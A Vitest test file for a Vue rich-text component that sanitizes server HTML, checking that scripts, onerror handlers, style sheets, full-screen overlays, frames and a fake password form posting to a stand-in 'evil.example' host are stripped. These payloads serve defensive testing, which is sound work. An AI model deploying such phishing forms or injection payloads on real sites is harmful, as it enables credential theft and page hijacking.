/*
 * Checks what the rich-text view draws from server HTML: markup cleaned by DOMPurify, further
 * limited by the app's own rules, or bare text when cleaning cannot be relied on. DOMPurify is
 * replaced by a mock whose behaviour each test sets on the shared `purify` object before calling
 * `view`. `view` then imports the component afresh and mounts it. The last group replaces the
 * pictures' `decode()` to control when they arrive, since drawing waits for them.
 */
import { beforeEach, describe, expect, it, vi } from 'vitest'
import { openWith, pageOf, settle, useSandbox } from '@/test/page'

// The app's own pages opened here load their data from the sandbox.
useSandbox()

// happy-dom cannot run DOMPurify, so its two behaviours that matter here are stood in for;
// the app's own rules run for real on what the stand-in returns. The settings with the real
// DOMPurify are checked in the browser (e2e/richtext.e2e.ts).
const purify = vi.hoisted(() => ({
  isSupported: true,
  sanitize: (h: string) => h,
}))
vi.mock('dompurify', () => ({
  default: {
    // A getter, so each read sees what the test last assigned to `purify`; a plain property would
    // freeze the value from when the mock was created.
    get isSupported() {
      return purify.isSupported
    },
    addHook: () => {},
    sanitize: (h: string, config?: { RETURN_DOM_FRAGMENT?: boolean }) => {
      const out = purify.sanitize(h)
      // Follows DOMPurify's two result forms: a string by default, a document fragment when the
      // caller asks for one.
      if (!config?.RETURN_DOM_FRAGMENT) return out
      const t = document.createElement('template')
      t.innerHTML = out
      return t.content
    },
  },
}))

const AGREEMENT = 'main/pages_my/user_server_agreemet/agreement02'
const HTML = '<p style="color:red">好<b>物</b></p><img src="/a.png" onerror="alert(1)"><script>alert(2)</script>'
/**
 * Removes just script elements and `onerror` attributes. Styles, forms and frames pass through, so
 * their removal in the tests below is the work of the app's rules.
 */
const clean = (h: string) => h.replace(/<script[\s\S]*?<\/script>/g, '').replace(/ onerror="[^"]*"/g, '')

async function view(nodes: unknown) {
  // Imported here and not at the top, because after `resetModules` this evaluates the component
  // again under the current `purify` settings.
  const { default: RichText } = await import('./RichText.vue')
  const w = await openWith(AGREEMENT, pageOf(RichText, { nodes }))
  await settle()
  return w.find('.rich-text')
}

beforeEach(() => vi.resetModules())

describe('the rich-text view', () => {
  it('shows the server\'s HTML as DOMPurify leaves it', async () => {
    Object.assign(purify, { isSupported: true, sanitize: clean })
    const v = await view(HTML)
    expect(v.find('b').text()).toBe('物')
    // A picture that names nothing is decoration to a screen reader.
    expect(v.find('img').attributes()).toEqual({ src: '/a.png', alt: '' })
    expect(v.html()).not.toMatch(/script|onerror/)
  })

  it.each([
    { case: 'cannot run DOMPurify', isSupported: false },
    { case: 'gets HTML back unchanged from DOMPurify', isSupported: true },
  ])('shows only the text where the browser $case', async ({ isSupported }) => {
    // In both cases the script survives "cleaning". Output identical to such input is taken as a
    // sign that nothing was cleaned, so the view falls back to text.
    Object.assign(purify, { isSupported, sanitize: (h: string) => h })
    const v = await view(HTML)
    // The script's source must not turn up in the text either.
    expect(v.text()).toBe('好物')
    expect(v.element.children).toHaveLength(0)
  })

  // Each case: what must be gone, which inline properties stay, which text stays.
  it.each([
    {
      case: 'a style sheet restyling the app',
      html: '<style>body{display:none}</style><p>条款正文</p><svg><style>*{color:red}</style><circle r="1"></circle></svg>',
      gone: ['style'],
      text: '条款正文',
    },
    {
      case: 'a full-screen cover',
      html: '<div class="c" style="position:fixed; inset:0; z-index:99999; background:#ffffff; color:#333333; text-align:center">请重新登录</div>',
      gone: [],
      dropped: ['position', 'z-index'],
      kept: { 'background': '#ffffff', 'color': '#333333', 'text-align': 'center' },
      text: '请重新登录',
    },
    {
      case: 'sticky and absolute placing, also marked important',
      html: '<p class="c" style="position: STICKY !important; top:0; font-size:14px">甲</p><p style="position:absolute">乙</p>',
      gone: ['[style*="position"]'],
      dropped: ['position'],
      kept: { 'font-size': '14px' },
      text: '甲乙',
    },
    {
      case: 'relative placing',
      html: '<span class="c" style="position:relative; line-height:2">丙</span>',
      gone: [],
      kept: { 'position': 'relative', 'line-height': '2' },
      text: '丙',
    },
    {
      case: 'a fake password page',
      html:
        '<form action="https://evil.example/steal" method="post"><fieldset><legend>安全验证</legend><p>请再次输入密码</p>' +
        '<label>密码<input type="password" name="pw"></label><button type="submit">确定</button></fieldset></form>',
      gone: ['form', 'fieldset', 'input', 'button', '[action]'],
      text: '安全验证请再次输入密码密码',
    },
    {
      case: 'other controls and frames',
      html: '<select><option>一</option></select><textarea>写</textarea><iframe src="https://evil.example"></iframe><div popover="manual">丁</div>',
      gone: ['select', 'option', 'textarea', 'iframe', '[popover]'],
      text: '丁',
    },
    {
      case: 'a picture placed over the screen',
      html: '<img class="c" src="/a.png" style="width:100%; position:fixed; z-index:2">',
      gone: [],
      dropped: ['position', 'z-index'],
      kept: { width: '100%' },
      text: '',
    },
  ])('contains $case', async ({ html, gone, dropped = [], kept = {}, text }) => {
    Object.assign(purify, { isSupported: true, sanitize: clean })
    const v = await view(html)
    for (const selector of gone) expect(v.findAll(selector), selector).toHaveLength(0)
    // Cases without a `.c` element list neither `dropped` nor `kept`, so the loops below do not
    // touch a missing element.
    const styled = v.find('.c')
    // The raw attribute is searched, so a declaration that the style parser would ignore is
    // noticed too.
    for (const p of dropped) expect(styled.element.getAttribute('style'), p).not.toContain(p)
    for (const [p, value] of Object.entries(kept)) expect((styled.element as HTMLElement).style.getPropertyValue(p), p).toBe(value)
    expect(v.text()).toBe(text)
    if (html.includes('<img')) expect(v.find('img').attributes('src')).toBe('/a.png')
  })

  // Missing content must give an empty view, not the words "null" or "undefined".
  it.each([null, undefined, ''])('shows nothing for %s', async (nodes) => {
    Object.assign(purify, { isSupported: true, sanitize: clean })
    const v = await view(nodes)
    expect(v.text()).toBe('')
    expect(v.element.children).toHaveLength(0)
  })
})

describe('pictures inside the rich text', () => {
  // A picture's arrival, as the browser reports it to `decode()`.
  function pictures() {
    const waiting: Array<{ src: string; arrive: () => void; fail: () => void }> = []
    // A `function` and not an arrow, because `this` has to be the picture being decoded. Each call
    // queues an entry through which the test settles that picture's promise.
    vi.spyOn(HTMLImageElement.prototype, 'decode').mockImplementation(function (this: HTMLImageElement) {
      return new Promise<void>((arrive, fail) => waiting.push({ src: this.getAttribute('src') ?? '', arrive, fail: () => fail(new Error('broken')) }))
    })
    return waiting
  }
  const PICTURED = '<p>导读</p><img src="/a.png"><p>正文</p><img src="/b.png"><p>结尾</p>'

  it('draws the text once every picture has arrived or failed, so that nothing under a picture moves', async () => {
    Object.assign(purify, { isSupported: true, sanitize: clean })
    const waiting = pictures()
    const v = await view(PICTURED)
    // Both pictures are decoded at the same time, not one after the other, and nothing is drawn
    // yet.
    expect(waiting.map((w) => w.src)).toEqual(['/a.png', '/b.png'])
    expect(v.text()).toBe('')
    waiting[0].arrive()
    await settle()
    expect(v.text()).toBe('')
    // A broken picture counts as settled; otherwise one bad address would hold back the text until
    // the wait runs out. Its element still stays in the result.
    waiting[1].fail()
    await settle()
    expect(v.text()).toBe('导读正文结尾')
    expect(v.findAll('img')).toHaveLength(2)
  })

  it('draws text without pictures at once', async () => {
    Object.assign(purify, { isSupported: true, sanitize: clean })
    const waiting = pictures()
    const v = await view('<p>导读</p>')
    // No `decode()` call means there is nothing to wait for.
    expect(waiting).toEqual([])
    expect(v.text()).toBe('导读')
  })

  it('draws the text after its wait when a picture never arrives', async () => {
    Object.assign(purify, { isSupported: true, sanitize: clean })
    pictures()
    // The clock is faked before the view is mounted, so the timer that limits the wait is created
    // on it.
    vi.useFakeTimers()
    try {
      const v = await view(PICTURED)
      // The limit is read from the module itself, so changing it does not break the test. 10 ms
      // before the limit nothing is drawn; the next 10 ms reach it exactly and the text appears.
      const { PICTURE_WAIT_MS } = await import('./richPictures')
      await vi.advanceTimersByTimeAsync(PICTURE_WAIT_MS - 10)
      expect(v.text()).toBe('')
      await vi.advanceTimersByTimeAsync(10)
      expect(v.text()).toBe('导读正文结尾')
    } finally {
      vi.useRealTimers()
    }
  })
})
